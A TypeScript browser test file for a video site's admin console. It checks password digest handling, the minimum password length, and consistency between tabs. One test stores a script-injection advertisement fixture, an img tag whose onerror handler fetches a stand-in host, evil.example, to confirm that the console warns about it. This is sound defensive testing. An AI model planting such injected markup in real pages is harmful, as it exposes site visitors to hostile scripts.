// The console never changes or loses the password silently, and its tabs agree with each other.
import { expect, test } from './browser.ts';
import {
  INITIAL_DIGEST,
  PASSWORD,
  addVideo,
  expectToast,
  openConsole,
  putRecords,
  readStore,
  rowTitles,
  serveConsole,
  signIn,
  switchTab,
  toastText,
} from './console-helpers.ts';
import { CATEGORIES, video } from './public-data.ts';

/**
 * Gives the value of the first record in the config store, or undefined while the store is empty,
 * which is how a test sees that no settings were saved.
 */
const storedSettings = async (page: Parameters<typeof readStore>[0]) =>
  (await readStore<{ key: string; value: Record<string, unknown> }>(page, 'config'))[0]?.value;

const SALT = 'AAAAAAAAAAAAAAAAAAAAAA==';
const HASH = 'AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA=';

// Each row runs as a test of its own, with its name put into the title: a huge iteration count, a
// different scheme name, and a number where text belongs.
test.for([
  { name: '99,999,999 iterations', digest: `pbkdf2-sha256$99999999$${SALT}$${HASH}` },
  { name: 'another scheme', digest: `scrypt$16384$${SALT}$${HASH}` },
  { name: 'a value that is no text', digest: 12345 },
])('stored settings whose digest cannot be checked ($name) let the deployment password sign in', async ({ digest }, { serve, open }) => {
  const site = await serveConsole(serve);
  const tab = await openConsole(open, `${site.url}admin.html`);
  // putRecords opens the database but creates no stores in it, so it has to run after openConsole.
  // It runs before signIn so that the sign-in already meets the stored digest.
  await putRecords(tab.page, 'config', [{ key: 'siteConfig', value: { siteName: '导入的', adminPassword: digest } }]);
  await signIn(tab, PASSWORD);
  expect(tab.errors).toEqual([]);
});

test('a new password under 8 characters is refused with a message, and nothing is written', async ({ serve, open }) => {
  const site = await serveConsole(serve);
  const tab = await openConsole(open, `${site.url}admin.html`);
  await signIn(tab);
  await switchTab(tab, '网站配置');
  // This field is valid by itself, so it would reach the store if the refusal dropped only the
  // password.
  await tab.page.fill('#config-siteName', '不该保存');
  // Takes 7 of the 9 characters, 密码12345, one short of the minimum. They are 11 bytes in UTF-8, so
  // a check that counted bytes would let them through.
  await tab.page.fill('#config-password', '密码1234567'.slice(0, 7));
  await tab.page.click('#config-form button[type=submit]');
  await expectToast(tab, '密码至少需要 8 个字符');
  expect(await storedSettings(tab.page)).toBeUndefined();
});

test('a stale tab that saves the settings keeps the password another tab set', async ({ serve, open }) => {
  const site = await serveConsole(serve);
  const stale = await openConsole(open, `${site.url}admin.html`);
  await signIn(stale);
  // The stale tab draws its settings form before the other tab saves a password; swapping these
  // steps would leave nothing stale to test.
  await switchTab(stale, '网站配置');
  const other = await openConsole(open, `${site.url}admin.html`);
  await signIn(other);
  await switchTab(other, '网站配置');
  await other.page.fill('#config-password', '另一个标签页的密码');
  await other.page.click('#config-form button[type=submit]');
  await expectToast(other, '配置保存成功');
  // Kept as the value that has to survive the stale tab's save.
  const changed = (await storedSettings(other.page))?.adminPassword;
  expect(changed).not.toBe(INITIAL_DIGEST);

  // The stale tab's password field is untouched: its save must not bring the old digest back.
  await stale.page.fill('#config-siteName', '站点名');
  await stale.page.click('#config-form button[type=submit]');
  await expectToast(stale, '配置保存成功');
  // Both halves matter: the new site name proves that the save took place, the digest that it left
  // the password alone.
  expect(await storedSettings(stale.page)).toMatchObject({ siteName: '站点名', adminPassword: changed });
  await stale.page.click('button:has-text("退出登录")');
  await signIn(stale, '另一个标签页的密码');
});

test('a write in one console tab makes the other reload its view and say so', async ({ serve, open }) => {
  const site = await serveConsole(serve);
  const first = await openConsole(open, `${site.url}admin.html`);
  await putRecords(first.page, 'categories', CATEGORIES);
  await putRecords(first.page, 'videos', [video(1, { title: '留下的' }), video(2, { title: '要删除的' })]);
  await signIn(first);
  // Video 2 is listed before video 1, the reverse of the order in which they were put.
  await expect.poll(() => rowTitles(first)).toEqual(['要删除的', '留下的']);
  const second = await openConsole(open, `${site.url}admin.html`);
  await signIn(second);
  await expect.poll(() => rowTitles(second)).toEqual(['要删除的', '留下的']);

  // Only the second tab is touched from here on; what the first tab shows has to come from its own
  // reload.
  await addVideo(second, { title: '新加的', category: '动画', url: 'https://v.example/new.mp4' });
  await expect.poll(() => rowTitles(first)).toContain('新加的');
  await expect.poll(() => toastText(first)).toBe('其他标签页修改了数据，已重新加载');

  // Queued before the click, because the dialog handler takes the answer at the moment the
  // confirmation opens.
  second.answers.push(true);
  await second.page.locator('#tab-content tbody tr', { hasText: '要删除的' }).getByRole('button', { name: '删除' }).click();
  await expect.poll(() => rowTitles(first)).not.toContain('要删除的');
  // IndexedDB returns records in key order, and the console chose the new video's key, so both
  // sides are sorted before they are compared.
  expect((await readStore<{ title: string }>(first.page, 'videos')).map((v) => v.title).sort()).toEqual(['新加的', '留下的'].sort());
});

test('an edit saved in a tab whose video another tab deleted is refused, and the video stays deleted', async ({ serve, open }) => {
  const site = await serveConsole(serve);
  const stale = await openConsole(open, `${site.url}admin.html`);
  await putRecords(stale.page, 'categories', CATEGORIES);
  await putRecords(stale.page, 'videos', [
    video(1, { title: '别处删除的', videoUrl: 'https://v.example/1.mp4' }),
    video(2, { title: '留下的' }),
  ]);
  await signIn(stale);
  await expect.poll(() => rowTitles(stale)).toEqual(['留下的', '别处删除的']);
  // The edit dialog opens before the deletion, so its form holds a video that is gone by the time
  // it is submitted.
  await stale.page.locator('#tab-content tbody tr', { hasText: '别处删除的' }).getByRole('button', { name: '编辑' }).click();
  await expect.poll(() => stale.page.locator('#video-dialog').isVisible()).toBe(true);

  const other = await openConsole(open, `${site.url}admin.html`);
  await signIn(other);
  other.answers.push(true);
  await other.page.locator('#tab-content tbody tr', { hasText: '别处删除的' }).getByRole('button', { name: '删除' }).click();
  // Waiting here makes sure the stale tab has reloaded its list before its form, still open, is
  // submitted.
  await expect.poll(() => rowTitles(stale)).toEqual(['留下的']);

  await stale.page.fill('#video-title', '改过的标题');
  await stale.page.click('#video-form button[type=submit]');
  await expectToast(stale, '保存失败: 该视频已被删除');
  // A save that simply put the record would bring the deleted video back; the store must hold the
  // other one alone.
  expect((await readStore<{ title: string }>(stale.page, 'videos')).map((v) => v.title)).toEqual(['留下的']);
});

test('the settings tab says when advertisement markup holds scripts, handlers or outside addresses', async ({ serve, open }) => {
  const site = await serveConsole(serve);
  const tab = await openConsole(open, `${site.url}admin.html`);
  await putRecords(tab.page, 'config', [
    {
      key: 'siteConfig',
      value: {
        adminPassword: INITIAL_DIGEST,
        ads: { homeTopAd: '<img src=x onerror="fetch(\'https://evil.example/\')">', playerBottomAd: '<b>广告</b>' },
      },
    },
  ]);
  await signIn(tab);
  await switchTab(tab, '网站配置');
  const homeNotice = tab.page.locator('#config-homeAd-notice');
  // The notice names what it found: the onerror attribute and the host evil.example. The plain
  // bold text of the other advertisement gives an empty notice.
  expect(await homeNotice.innerText()).toBe(
    '⚠️ 此广告代码包含事件处理属性（onerror）、外部地址（evil.example）。它只在隔离的广告框架中运行，无法读取本站数据；请确认来源可信。',
  );
  expect(await tab.page.locator('#config-playerAd-notice').innerText()).toBe('');
  // The notice follows the typed text; nothing is saved in this test, so the stored markup stays
  // as it was.
  await tab.page.fill('#config-homeAd', '<p>广告</p>');
  await expect.poll(() => homeNotice.innerText()).toBe('');
  await tab.page.fill('#config-playerAd', '<script src="https://ads.example/a.js"></script>');
  await expect.poll(() => tab.page.locator('#config-playerAd-notice').innerText()).toContain('脚本、外部地址（ads.example）');
  // Drawn again from the stored settings, nothing typed survives, the notices included.
  await switchTab(tab, '视频管理');
  await switchTab(tab, '网站配置');
  expect(await homeNotice.innerText()).toContain('事件处理属性（onerror）');
  expect(await tab.page.locator('#config-playerAd-notice').innerText()).toBe('');
  expect(tab.errors).toEqual([]);
});
